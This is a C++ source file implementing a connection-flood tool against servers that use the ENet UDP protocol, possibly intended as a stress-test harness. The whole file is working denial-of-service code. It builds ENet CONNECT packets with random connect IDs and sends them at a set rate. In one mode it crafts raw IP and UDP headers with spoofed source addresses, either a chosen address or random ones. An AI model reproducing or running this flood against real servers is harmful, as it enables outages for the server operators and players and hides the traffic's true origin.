// SPDX-License-Identifier: GPL-3.0-or-later
#include "CConnectFlood.h"

#include <arpa/inet.h>
#include <enet/enet.h>
#include <netinet/ip.h>
#include <netinet/udp.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <cstring>
#include <random>

namespace {

sockaddr_in At(const std::string& address, uint16_t port) {
    sockaddr_in at{};
    at.sin_family = AF_INET;
    at.sin_port = htons(port);
    inet_pton(AF_INET, address.c_str(), &at.sin_addr);
    return at;
}

std::mt19937& Draw() {
    static thread_local std::mt19937 draw{std::random_device{}()};
    return draw;
}

}  // namespace

std::vector<uint8_t> CConnectFlood::EnetConnect(uint32_t connectId) {
    std::vector<uint8_t> d(4 + sizeof(ENetProtocolConnect));
    const uint16_t peerWord = htons(ENET_PROTOCOL_MAXIMUM_PEER_ID | ENET_PROTOCOL_HEADER_FLAG_SENT_TIME);
    std::memcpy(d.data(), &peerWord, 2);
    const uint16_t sentTime = htons(static_cast<uint16_t>(connectId));
    std::memcpy(d.data() + 2, &sentTime, 2);
    ENetProtocolConnect c{};
    c.header.command = ENET_PROTOCOL_COMMAND_CONNECT | ENET_PROTOCOL_COMMAND_FLAG_ACKNOWLEDGE;
    c.header.channelID = 0xFF;
    c.header.reliableSequenceNumber = htons(1);
    c.outgoingPeerID = htons(0);
    c.incomingSessionID = 0xFF;
    c.outgoingSessionID = 0xFF;
    c.mtu = htonl(1392);
    c.windowSize = htonl(ENET_PROTOCOL_MAXIMUM_WINDOW_SIZE);
    c.channelCount = htonl(2);
    c.packetThrottleInterval = htonl(ENET_PEER_PACKET_THROTTLE_INTERVAL);
    c.packetThrottleAcceleration = htonl(ENET_PEER_PACKET_THROTTLE_ACCELERATION);
    c.packetThrottleDeceleration = htonl(ENET_PEER_PACKET_THROTTLE_DECELERATION);
    c.connectID = connectId;
    std::memcpy(d.data() + 4, &c, sizeof c);
    return d;
}

CConnectFlood::CConnectFlood(Plan p) : plan(std::move(p)) {
    if (plan.forged) {
        const int fd = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);  // IP_HDRINCL implied
        if (fd < 0) return;
        sockets.push_back(fd);
    } else {
        for (const std::string& a : plan.from) {
            const int fd = socket(AF_INET, SOCK_DGRAM, 0);
            const sockaddr_in at = At(a, 0);
            if (fd < 0 || bind(fd, reinterpret_cast<const sockaddr*>(&at), sizeof at) != 0) {
                if (fd >= 0) close(fd);
                for (int s : sockets) close(s);
                sockets.clear();
                return;
            }
            sockets.push_back(fd);
        }
        if (sockets.empty()) return;
    }
    ok = true;
    thread = std::thread([this] { Run(); });
}

CConnectFlood::~CConnectFlood() {
    stop = true;
    if (thread.joinable()) thread.join();
    for (int fd : sockets) close(fd);
}

void CConnectFlood::Run() {
    using Clock = std::chrono::steady_clock;
    const auto start = Clock::now();
    uint32_t n = 0;
    while (!stop) {
        // Sent so far against due so far: a stall is made up for at once, never spread.
        const double due = std::chrono::duration<double>(Clock::now() - start).count() * plan.perSecond;
        if (n >= due) {
            std::this_thread::sleep_for(std::chrono::microseconds(200));
            continue;
        }
        if (plan.forged ? SendForged(n) : SendPlain(n)) ++sent;
        ++n;
    }
}

bool CConnectFlood::SendForged(uint32_t n) {
    const std::vector<uint8_t> payload = EnetConnect(Draw()());
    struct {
        iphdr ip;
        udphdr udp;
        uint8_t data[128];
    } d{};
    static_assert(sizeof(ENetProtocolConnect) + 4 <= sizeof d.data, "room for the connect");
    in_addr source{};
    if (plan.forgedFrom.empty()) {
        source.s_addr = htonl((198u << 24 | 18u << 16) + (Draw()() & 0x1FFFF));  // 198.18.0.0/15
    } else {
        inet_pton(AF_INET, plan.forgedFrom.c_str(), &source);
    }
    const sockaddr_in to = At(plan.to, plan.port);
    const size_t length = sizeof(iphdr) + sizeof(udphdr) + payload.size();
    d.ip.version = 4;
    d.ip.ihl = 5;
    d.ip.ttl = 64;
    d.ip.protocol = IPPROTO_UDP;
    d.ip.tot_len = htons(static_cast<uint16_t>(length));  // the kernel fills the id and checksum
    d.ip.saddr = source.s_addr;
    d.ip.daddr = to.sin_addr.s_addr;
    d.udp.source = htons(static_cast<uint16_t>(1024 + (Draw()() % 60000)));
    d.udp.dest = to.sin_port;
    d.udp.len = htons(static_cast<uint16_t>(sizeof(udphdr) + payload.size()));
    d.udp.check = 0;  // none: allowed over IPv4
    std::memcpy(d.data, payload.data(), payload.size());
    (void)n;
    return sendto(sockets[0], &d, length, 0, reinterpret_cast<const sockaddr*>(&to), sizeof to) ==
           static_cast<ssize_t>(length);
}

bool CConnectFlood::SendPlain(uint32_t n) {
    const std::vector<uint8_t> payload = EnetConnect(Draw()());
    const sockaddr_in to = At(plan.to, plan.port);
    const int fd = sockets[n % sockets.size()];
    return sendto(fd, payload.data(), payload.size(), 0, reinterpret_cast<const sockaddr*>(&to), sizeof to) ==
           static_cast<ssize_t>(payload.size());
}
